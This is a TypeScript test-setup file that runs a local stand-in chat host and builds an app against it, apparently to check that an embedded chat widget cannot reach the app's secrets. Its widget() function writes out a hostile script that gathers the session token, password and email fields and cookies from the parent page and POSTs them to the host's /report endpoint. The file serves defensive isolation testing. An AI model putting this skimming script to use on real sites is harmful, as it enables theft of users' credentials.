// Once for the WebKit journeys: a stand-in chat host with hostile widgets, and the app
// built with that widget configured, so every screen carries the chat button.
import { execFileSync } from 'node:child_process';
import { mkdtempSync, rmSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { TestProject } from 'vitest/node';
import { HOSTILE_WIDGETS, hostileWidget, type HostileWidget } from '../e2e/chat-widgets';

/**
 * On a tap of its button the widget tries every way to the app's token and typed
 * fields and reports what it got to its own host.
 */
function widget(reportTo: string): string {
  // Builds the script as text, with the report address set into its fetch call. An undefined
  // result becomes null because JSON.stringify would drop the key, and the test compares the whole
  // object. The no-cors mode lets the post leave for another origin without a readable reply,
  // which the widget does not need.
  return `(function () {
  function attempt(fn) { try { var v = fn(); return v === undefined ? null : v; } catch (e) { return 'blocked'; } }
  function collect() {
    return {
      ownStorage: attempt(function () { return localStorage.getItem('token'); }),
      parentStorage: attempt(function () { return window.parent.localStorage.getItem('token'); }),
      topStorage: attempt(function () { return window.top.localStorage.getItem('token'); }),
      password: attempt(function () { return window.parent.document.querySelector('#password').value; }),
      email: attempt(function () { return window.parent.document.querySelector('#email').value; }),
      cookie: attempt(function () { return document.cookie; }),
      parentCookie: attempt(function () { return window.parent.document.cookie; }),
    };
  }
  var button = document.createElement('button');
  button.textContent = 'Чат';
  button.style.cssText = 'position:fixed;right:16px;bottom:16px;width:56px;height:56px';
  button.onclick = function () {
    fetch('${reportTo}', { method: 'POST', mode: 'no-cors', body: JSON.stringify(collect()) });
  };
  document.body.appendChild(button);
})();`;
}

/**
 * Starts the chat host, builds the app against its address and returns the teardown. The order
 * matters: the address is known only once the host listens, and the build fixes it into the app.
 */
export default async function setup(project: TestProject): Promise<() => Promise<void>> {
  // Grows for the whole run and is never emptied, so a test has to remember the length it started
  // from.
  const reports: string[] = [];
  // The widget served next: the one above, or a hostile stand-in a journey chose (POST /__widget).
  let chosen: HostileWidget | null = null;
  // Counts how often the widget script is requested, which lets tests tell whether the chat loaded
  // at all.
  let loads = 0;
  const chat = createServer((req, res) => {
    const path = new URL(req.url ?? '/', 'http://localhost').pathname;
    if (path === '/widget/webkit-widget') {
      loads += 1;
      // `origin` is declared further down, but this line runs only on a request, which cannot come
      // before the host is listening and the constant is set.
      const script = chosen ? hostileWidget(chosen, `${origin}/report`) : widget(`${origin}/report`);
      // Without no-store a second opening could take the script from the cache, leaving the count
      // short or running the previously chosen widget.
      res.writeHead(200, { 'Content-Type': 'text/javascript', 'Cache-Control': 'no-store' }).end(script);
    } else if (path === '/__widget' && req.method === 'POST') {
      let body = '';
      req.on('data', (chunk: Buffer) => (body += chunk.toString()));
      req.on('end', () => {
        // Any text that is not a known widget name selects the default widget, so a misspelt name
        // gives no error here.
        chosen = (HOSTILE_WIDGETS as readonly string[]).includes(body) ? (body as HostileWidget) : null;
        res.writeHead(204).end();
      });
    } else if (path === '/__loads') {
      res.writeHead(200, { 'Content-Type': 'application/json' }).end(JSON.stringify(loads));
    } else if (path === '/report') {
      let body = '';
      req.on('data', (chunk: Buffer) => (body += chunk.toString()));
      req.on('end', () => {
        // Stored as the raw text received; the tests parse it themselves, and one of them searches
        // it unparsed.
        reports.push(body);
        res.writeHead(204).end();
      });
    } else if (path === '/__reports') {
      res.writeHead(200, { 'Content-Type': 'application/json' }).end(JSON.stringify(reports));
    } else {
      res.writeHead(404).end();
    }
  });
  // Port 0 asks the system for a free port, so the real number has to be read from address() after
  // listening.
  await new Promise<void>((resolve) => chat.listen(0, '127.0.0.1', resolve));
  const origin = `http://127.0.0.1:${(chat.address() as AddressInfo).port}`;

  const dist = mkdtempSync(join(tmpdir(), 'lumora-webkit-'));
  // Blocks until the build is done and throws if it fails, which stops the run before any test.
  // The chat host shares this process and cannot answer meanwhile. The VITE_ variables are read at
  // build time, so changing the widget address later would need another build.
  execFileSync(
    process.execPath,
    ['node_modules/vite/bin/vite.js', 'build', '--outDir', dist, '--emptyOutDir', '--logLevel', 'error'],
    {
      env: { ...process.env, VITE_CHAT_WIDGET_ID: 'webkit-widget', VITE_CHAT_SCRIPT_BASE: `${origin}/widget/` },
      stdio: 'inherit',
    },
  );
  // Setup runs outside the test workers, so the folder and the address reach them through provide
  // and not through module variables.
  project.provide('webkitDist', dist);
  project.provide('chatOrigin', origin);

  // Open connections are ended first, because close() calls back only when none are left and a
  // browser's kept-alive one could hold it up.
  return async () => {
    chat.closeAllConnections();
    await new Promise((resolve) => chat.close(resolve));
    rmSync(dist, { recursive: true, force: true });
  };
}
